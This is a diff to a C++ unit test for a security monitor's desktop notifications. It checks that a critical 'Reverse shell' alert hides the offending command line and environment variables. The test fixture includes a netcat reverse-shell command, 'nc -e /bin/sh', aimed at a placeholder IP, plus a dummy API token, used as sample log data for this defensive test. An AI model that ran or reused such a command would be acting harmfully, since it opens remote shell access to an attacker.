@@ -115,7 +115,8 @@ TEST_F(Notifications, EachThreatIsANewNotificationAtItsUrgencyAndAClickShowsThat
     const QDateTime t = clock.now().addSecs(5);
     appendFile(state.data().logFile(),
                logLine(t, Source::process, Severity::critical, QStringLiteral("Reverse shell"),
-                       QStringLiteral("Image: nc.exe\nAction: suspended <pid 42> & more")));
+                       QStringLiteral("Process: nc.exe\nCmdline: nc -e /bin/sh 203.0.113.7 4444\n"
+                                      "Environment: API_TOKEN=s3cret\nAction: suspended <pid 42> & more")));
     appendFile(state.data().logFile(),
                logLine(t.addSecs(1), Source::network, Severity::high, QStringLiteral("Tunnel")));
     runTask(state.monitor()->refresh());
@@ -127,7 +128,8 @@ TEST_F(Notifications, EachThreatIsANewNotificationAtItsUrgencyAndAClickShowsThat
     EXPECT_EQ(first.icon, QStringLiteral("tarnwick"));
     EXPECT_TRUE(first.hints.contains(QStringLiteral("image-data")));
     EXPECT_EQ(first.summary, QStringLiteral("Tarnwick \u00B7 CRITICAL"));
-    EXPECT_EQ(first.body, QStringLiteral("Reverse shell\nImage: nc.exe\nAction: suspended <pid 42> & more"));
+    // Short and private: no command line, no environment.
+    EXPECT_EQ(first.body, QStringLiteral("Reverse shell\nProgram: nc.exe\nAction: suspended <pid 42> & more"));
     EXPECT_TRUE(first.actions.contains(QStringLiteral("default")));
     EXPECT_FALSE(first.hints.value(QStringLiteral("suppress-sound")).toBool());
     EXPECT_EQ(first.hints.value(QStringLiteral("urgency")).toInt(), 2);
